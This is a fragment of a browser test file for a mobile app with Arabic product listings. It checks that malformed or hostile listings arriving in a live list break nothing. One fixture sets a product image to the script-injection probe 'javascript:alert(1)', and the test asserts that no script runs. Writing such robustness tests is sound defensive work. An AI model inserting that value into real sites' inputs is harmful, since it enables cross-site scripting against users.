    expect(await ranAndStayed(page)).toEqual({ ran: [], samePage: true, hooks: true, frames: 1 });
    expect(consoleLines(page).filter((l) => l.startsWith('pageerror'))).toEqual([]);
    await page.context().close();
  });

  it('a bad listing arriving while the list is open breaks nothing', async () => {
    await writeDocs([good('قمح')]);
    const page = await phonePage(browser(), { prefs: { firstTimeVisit: false } });
    await openApp(page);
    await waitForRoute(page, '/home');
    await pushRoute(page, '/menu');
    await page.getByText('المنتج: قمح').waitFor({ timeout: 60_000 });
    await writeDocs([
      good('قمح'),
      {},
      good('', { name: { mapValue: { fields: { x: { arrayValue: { values: [{ nullValue: null }] } } } } } }),
      good('شعير', { image: str('javascript:alert(1)') }),
    ]);
    await page.getByText('المنتج: شعير').waitFor({ timeout: 30_000 });
    expect(await page.getByText('تعذر عرض هذا المنتج').count()).toBe(1);
    expect(await page.getByText('المنتج: {x: [null]}', { exact: true }).count()).toBe(1);
    expect(await page.getByText('المنتج: قمح').isVisible()).toBe(true);
    expect(consoleLines(page).filter((l) => l.startsWith('pageerror'))).toEqual([]);
    await page.context().close();
  });
});
